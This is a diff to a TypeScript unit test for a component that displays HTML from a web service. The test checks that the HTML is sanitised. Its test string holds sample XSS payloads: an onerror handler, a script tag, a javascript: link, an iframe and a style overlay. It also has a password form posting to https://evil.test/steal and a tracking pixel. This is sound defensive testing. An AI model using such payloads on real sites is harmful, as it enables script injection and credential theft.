@@ -768,28 +768,26 @@ describe('ControleComponent', () => {
   });
 
   describe('HTML from the web service', () => {
-    it('is shown formatted, with scripts, handlers and javascript: links removed, and never run', async () => {
+    it('is shown formatted, with scripts, handlers, links, pictures, styles and forms removed, and never run', async () => {
       const win = window as unknown as { __ctrlXss?: number };
       delete win.__ctrlXss;
       const hostile =
         '<p>Essai : <img src="x" onerror="window.__ctrlXss = 1"><script>window.__ctrlXss = 2</script>' +
-        '<a href="javascript:window.__ctrlXss = 3">lien</a> <b>fin</b><iframe src="https://evil.test"></iframe></p>';
+        '<a href="javascript:window.__ctrlXss = 3">lien</a> <b>fin</b><iframe src="https://evil.test"></iframe></p>' +
+        '<style>ion-content { display: none }</style><div style="position: fixed; inset: 0" class="group-header">bloc</div>' +
+        '<form action="https://evil.test/steal"><input type="password"></form><img src="https://evil.test/pixel.png">';
       const steps = sheet();
       steps[0].steps[0].comments = [comment({ comment: hostile })];
       steps[1].steps[0].value = '<p onclick="window.__ctrlXss = 4"><strong>gras</strong> <em>italique</em> <u>souligné</u></p><ol><li>un</li></ol><p style="text-align: center">centré</p>';
       const s = await loaded({}, steps);
 
       const shown = s.stepEl('Panneau de chantier affiché').querySelector('.comment-html')!;
-      expect(shown.querySelector('script, iframe')).toBeNull();
-      expect(shown.querySelector('img')?.hasAttribute('onerror')).toBe(false);
-      expect(shown.querySelector('a')?.getAttribute('href') ?? null).toBeNull();
-      expect(shown.querySelector('b')?.textContent).toBe('fin');
-      expect(shown.querySelector('a')?.textContent).toBe('lien');
+      expect(shown.innerHTML).toBe('<p>Essai : lien <b>fin</b></p><div>bloc</div>');
 
       const value = s.stepEl('Fondations : profondeur relevée').querySelector('.rich-html')!;
       expect(value.querySelector('[onclick]')).toBeNull();
       expect(Array.from(value.querySelectorAll('strong, em, u, li')).map((n) => n.textContent)).toEqual(['gras', 'italique', 'souligné', 'un']);
-      expect(value.querySelectorAll('p')[1].getAttribute('style')).toBe('text-align: center');
+      expect(value.querySelectorAll('p')[1].outerHTML).toBe('<p class="ta-center">centré</p>');
       expect(win.__ctrlXss).toBeUndefined();
     });
 
